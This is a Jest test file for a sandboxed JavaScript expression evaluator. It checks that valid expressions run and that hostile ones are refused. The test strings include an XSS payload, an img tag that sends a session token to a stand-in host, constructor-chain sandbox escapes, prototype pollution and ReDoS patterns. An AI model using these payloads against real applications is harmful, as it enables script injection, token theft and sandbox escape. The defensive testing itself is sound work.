import dayjs from 'dayjs';
import { EXPRESSION_FUNCTIONS, evalCode, evalExpr } from './expr-evaluator';

class Host {
  readonly [EXPRESSION_FUNCTIONS] = ['isAdmin', 'fleet', 'navigate', 'leaky'];
  user = { idreg: 7, idFlota: 3, nombre: 'ana', tags: ['a', 'b'], rol: 2, alta: new Date(Date.UTC(2026, 0, 15)) };
  estado = 2;
  navigate = () => 'navigated';
  hidden(): string {
    return 'called';
  }
  isAdmin(): boolean {
    return this.user.rol <= 2;
  }
  fleet(id: number): string {
    return `${this.user.nombre}@${id}`;
  }
  leaky(): unknown {
    return document.body;
  }
}

describe('evalExpr', () => {
  const host = new Host();

  it.each([
    ['a clause over the host data', "['idFlota', '=', user.idFlota]", ['idFlota', '=', 3]],
    ['arithmetic and precedence', '1 + 2 * 3 - 4 / 2', 5],
    ['a conditional with comparisons', "estado >= 2 && estado < 5 ? 'open' : 'closed'", 'open'],
    ['optional access on missing data', 'user?.empresa?.nombre ?? "none"', 'none'],
    ['index and length reads', 'user.tags[1] + user.tags.length', 'b2'],
    ['helper calls by name', 'round(1.005) + capitalize(user.nombre)', '1.01Ana'],
    ['a record literal', "{ field: 'x', 'other key': -estado }", { field: 'x', 'other key': -2 }],
    ['an argument shadowed by the host', 'estado', 2],
    ['filterProperties present when not given', 'filterProperties === undefined', true],
    ['the receiver', 'this.user.idFlota + this.estado', 5],
    ['a listed host method on its receiver', "this.isAdmin() ? 'admin' : 'user'", 'admin'],
    ['a listed host method with arguments', 'this.fleet(user.idFlota + 1)', 'ana@4'],
    ['a listed own function of the host by name', 'navigate()', 'navigated'],
    ['text methods', "user.nombre.toUpperCase().startsWith('AN') && 'a-b'.split('-').includes('b')", true],
    ['list methods', "tags.join('-') + user.tags.slice(1).concat(['c']).indexOf('c')", 'a-b1'],
    ['a list method with a helper as callback', "['Ána', 'Olé'].map(normalizeText).join(' ')", 'Ana Ole'],
    ['number and date methods', '(2.5).toFixed(1) + user.alta.getUTCMonth()', '2.50'],
    ['a value of the date library', "dia.add(1, 'day').format('YYYY-MM-DD')", '2026-03-01'],
    ['a validation pattern', "patterns.int.test('12') && !patterns.int.test('1.2')", true],
    ['a text method with a shared pattern', "'a b,c'.split(patterns.punctuation).length", 3],
    ['an optional call of a missing member', 'this.nadie?.() ?? user.nada?.() ?? 0', 0],
  ])('evaluates %s', (_name, code, expected) => {
    const dia = dayjs('2026-02-28');
    expect(evalExpr(code, { host, args: { estado: 99, tags: ['a', 'b'], dia } })).toEqual(expected);
  });

  it('leaves the shared patterns as they were', () => {
    evalExpr("'a b c'.replace(patterns.punctuation, '')");
    expect(evalExpr("'x y'.split(patterns.punctuation)")).toEqual(['x', 'y']);
  });

  it('takes the host as receiver of a small record and of evalCode', () => {
    expect(evalExpr('this.x * 2', { host: { x: 4 } })).toBe(8);
    expect(evalCode('this.x + y', { y: 1 }, { x: 4 })).toBe(5);
  });

  it('gives an empty expression back', () => {
    expect(evalExpr('')).toBe('');
    expect(evalCode('')).toBeUndefined();
  });

  it('takes named values from args and filterProperties', () => {
    expect(evalExpr('a * 2 + filterProperties.n', { args: { a: 4 }, filterProperties: { n: 1 } })).toBe(9);
    expect(evalCode('x + y', { x: 1 }, { y: 2 })).toBe(3);
  });

  describe('on a page that holds services', () => {
    class Renderer {
      setProperty(el: Record<string, unknown>, name: string, value: unknown): void {
        el[name] = value;
      }
    }
    class ElementRef {
      constructor(readonly nativeElement: HTMLElement) {}
    }
    class AppConfig {
      api = 'https://api.velquar.test/';
    }
    class UserService {
      instant = { apiToken: 'secret-token' };
    }
    class Page {
      readonly [EXPRESSION_FUNCTIONS] = ['propiosOnly'];
      element = document.createElement('div');
      render = new Renderer();
      elementRef = new ElementRef(this.element);
      appConfig = new AppConfig();
      userService = new UserService();
      deps = { router: { navigateByUrl: (url: string) => url }, win: window };
      propios = true;
      user = { idreg: 4, nombre: 'Ana' };
      rows = [{ a: 1 }, new AppConfig()];
      propiosOnly(): boolean {
        return this.propios;
      }
    }

    it('still evaluates the stored settings over its data', () => {
      const page = new Page();
      expect(evalExpr('!propios', { host: page })).toBe(false);
      expect(evalExpr("this.propiosOnly() && user.nombre === 'Ana'", { host: page })).toBe(true);
      expect(evalExpr('!propios', { host: page, args: { propios: false } })).toBe(false);
    });

    it.each([
      ['markup written through the renderer', "render.setProperty(elementRef.nativeElement, 'innerHTML', '<img src=x onerror=alert(1)>')"],
      ['the session token sent away', `'<img src="https://other.example/p.gif?t=' + userService.instant.apiToken + '">'`],
      ['the API base moved', "render.setProperty(appConfig, 'api', 'https://other.example/')"],
      ['a service read through the receiver', 'this.userService.instant.apiToken'],
      ['a service method through the receiver', "this.render.setProperty(this.appConfig, 'api', 'x')"],
      ['an element read', 'elementRef.nativeElement.innerHTML'],
      ['a framework object inside a record', "deps.router.navigateByUrl('/x')"],
      ['the window inside a record', 'deps.win.location'],
      ['an object that is no data inside a list', 'rows[1].api'],
      ['a service handed to a helper', 'normalizeText(userService)'],
      ['a service handed to a list method', 'rows.includes(appConfig)'],
      ['a list of objects that are no data handed to a callback', 'rows.some(normalizeText)'],
      ['the receiver itself', 'round(this)'],
      ['an unlisted host method', 'this.constructor'],
    ])('refuses %s', (_name, code) => {
      const page = new Page();
      expect(() => evalExpr(code, { host: page })).toThrow(`Ejecutando el código '${code}'\n`);
      expect(page.element.innerHTML).toBe('');
      expect(page.appConfig.api).toBe('https://api.velquar.test/');
    });
  });

  it.each([
    // reaching the engine through constructors and prototypes
    ['constructor chain', "user.constructor.constructor('return 1')()"],
    ['computed constructor key', "user['constr' + 'uctor']"],
    ['prototype read', 'user.__proto__'],
    ['prototype of a literal', "'x'.constructor.prototype"],
    ['function member read', 'user.tags.map'],
    ['an inherited member of a record', 'user.toString()'],
    ['a member of a text other than its length', "'abc'.big"],
    ['record key as text', 'user[user]'],
    // globals and host methods
    ['a global by name', 'window'],
    ['another global', 'globalThis'],
    ['fetch', "fetch('http://x')"],
    ['an unlisted host method by bare name', 'hidden()'],
    ['an unlisted host method on the receiver', 'this.hidden()'],
    ['a host method read as a value', 'round(this.hidden)'],
    ['a listed host method read as a value', 'this.fleet'],
    ['a host method bound elsewhere', 'this.hidden.call(user)'],
    ['a listed method whose result is no data', 'this.leaky()'],
    ["the receiver's constructor", "this.constructor('return 1')"],
    ["the receiver's prototype", 'this.__proto__'],
    ['a call of a call', 'this.fleet(1)()'],
    ['calling a value', 'user.nombre()'],
    ['an own function of a record', "clock.stamp('x')"],
    // methods that change their receiver or are not on the list
    ['a list mutator', "user.tags.push('c')"],
    ['another list mutator', 'user.tags.splice(0, 1)'],
    ['sorting in place', 'user.tags.sort()'],
    ['a date setter', 'user.alta.setFullYear(2000)'],
    ['a global pattern that moves its position', "patterns.punctuation.test(' ')"],
    ['a pattern method off the list', "patterns.int.exec('1')"],
    ['a record turned into text by a text method', "'x'.concat(clock)"],
    ['a record as the separator of join', 'user.tags.join(clock)'],
    // implicit conversions that would run the data's own methods
    ['a record in arithmetic', 'user + 1'],
    ['a record compared with a text', "user == 'x'"],
    ['a unary on a list', '-user.tags'],
  ])('refuses %s while running', (_name, code) => {
    const clock = { at: 7, stamp(label: string) { return `${label}@${this.at}`; } };
    const h = new Host();
    expect(() => evalExpr(code, { host: h, args: { clock } })).toThrow(`Ejecutando el código '${code}'\n`);
    expect(h.user.tags).toEqual(['a', 'b']);
    expect(h.user.alta.getUTCFullYear()).toBe(2026);
  });

  it.each([
    ['a host that is the global object', 'this.fetch', globalThis],
    ['the global object held by the host', 'this.win.fetch("x")', { win: globalThis }],
    ['the global object by name', 'win', { win: globalThis }],
    ['the function constructor held by the host', "make('return 1')", { make: Function }],
    ['the function constructor listed by the host', "make('return 1')", { make: Function, [EXPRESSION_FUNCTIONS]: ['make'] }],
    ['the code evaluator listed by the host', "this.run('1')", { run: globalThis.eval, [EXPRESSION_FUNCTIONS]: ['run'] }],
    ['a timer listed by the host', "later('1', 0)", { later: globalThis.setTimeout, [EXPRESSION_FUNCTIONS]: ['later'] }],
    ['a document node held by the host', 'node.ownerDocument', { node: document.body }],
  ])('refuses %s', (_name, code, unsafeHost) => {
    expect(() => evalExpr(code, { host: unsafeHost })).toThrow(`Ejecutando el código '${code}'\n`);
  });

  it.each([
    ['assignment', 'user.idreg = 1'],
    ['prototype write', "user.__proto__.polluted = 'yes'"],
    ['compound assignment', 'estado += 1'],
    ['a function definition', '(() => 1)()'],
    ['a function keyword', 'function () { return 1 }'],
    ['new', 'new Host()'],
    ['a statement list', '1; 2'],
    ['a template text', '`x${1}`'],
    ['typeof', 'typeof user'],
    ['a forbidden record key', "{ __proto__: { polluted: 'yes' } }"],
    ['an unclosed text', "'abc"],
    ['a dangling operator', '1 +'],
  ])('refuses %s while parsing', (_name, code) => {
    expect(() => evalExpr(code, { host })).toThrow(`Evaluando el código '${code}'\n`);
    expect(({} as Record<string, unknown>)['polluted']).toBeUndefined();
  });

  describe('texts that would stall the page', () => {
    const big = 'a'.repeat(60_000);
    const args = { big, spaced: 'a '.repeat(30_000), small: 'a'.repeat(3_000), evil: 'a'.repeat(24) + '!' };

    it.each([
      ['a pattern compiled from text by match', "evil.match('^(a+)+$')"],
      ['a pattern compiled from text by search', "evil.search('^(a+)+$')"],
      ['match with no pattern at all', "evil.match()"],
      ['a text grown by replaceAll with an empty pattern', "big.replaceAll('', 'x')"],
      ['a text grown by replacing with the rest of itself', "small.replaceAll('', \"$'\")"],
      ['a text grown by replace with a shared pattern', "spaced.replace(patterns.punctuation, 'xyz')"],
      ['a text grown by concatenation', 'big + big'],
      ['a text grown by concat', "big.concat(big)"],
      ['a text grown by join', "[big, big].join('')"],
    ])('refuses %s', (_name, code) => {
      const started = performance.now();
      expect(() => evalExpr(code, { args })).toThrow(`Ejecutando el código '${code}'\n`);
      expect(performance.now() - started).toBeLessThan(500);
    });

    it.each([
      ['a shared pattern in match', "'12'.match(patterns.int)[0]", '12'],
      ['a shared pattern in search', "'x12'.search(patterns.intPositive)", -1],
      ['a text just under the limit', "big.slice(0, 40000).concat(big.slice(0, 40000)).length", 80_000],
      ['a replacement by a helper', "'ana y eva'.replaceAll('a', capitalize)", 'AnA y evA'],
    ])('still gives %s', (_name, code, expected) => {
      expect(evalExpr(code, { args })).toEqual(expected);
    });
  });

  describe('values that are no data', () => {
    const args = { rows: [{ a: 1 }, new (class Service { token = 'secret'; })()], nested: [[document.body]] };

    it.each([
      ['a host list copied by slice', 'rows.slice(0)'],
      ['a host list joined by concat', '[].concat(rows)'],
      ['a host list flattened', '[rows].flat()'],
      ['a nested list flattened', 'nested.flat()'],
      ['a nested list copied', 'nested.slice(0)'],
      ["a helper's source read by a text method", "''.concat(capitalize)"],
      ["a helper's source as the separator of join", "['a', 'b'].join(capitalize)"],
      ["a helper's source compared as text", "'x'.includes(capitalize)"],
    ])('refuses %s', (_name, code) => {
      expect(() => evalExpr(code, { args })).toThrow(`Ejecutando el código '${code}'\n`);
    });
  });

  it('reports an unknown name as a failure while running', () => {
    expect(() => evalExpr('nadie + 1')).toThrow(/^Ejecutando el código 'nadie \+ 1'\n'nadie' no está definido$/);
  });

  it('compares records by identity and with null', () => {
    expect(evalExpr('user == null', { host })).toBe(false);
    expect(evalExpr('user === user', { host })).toBe(true);
  });
});
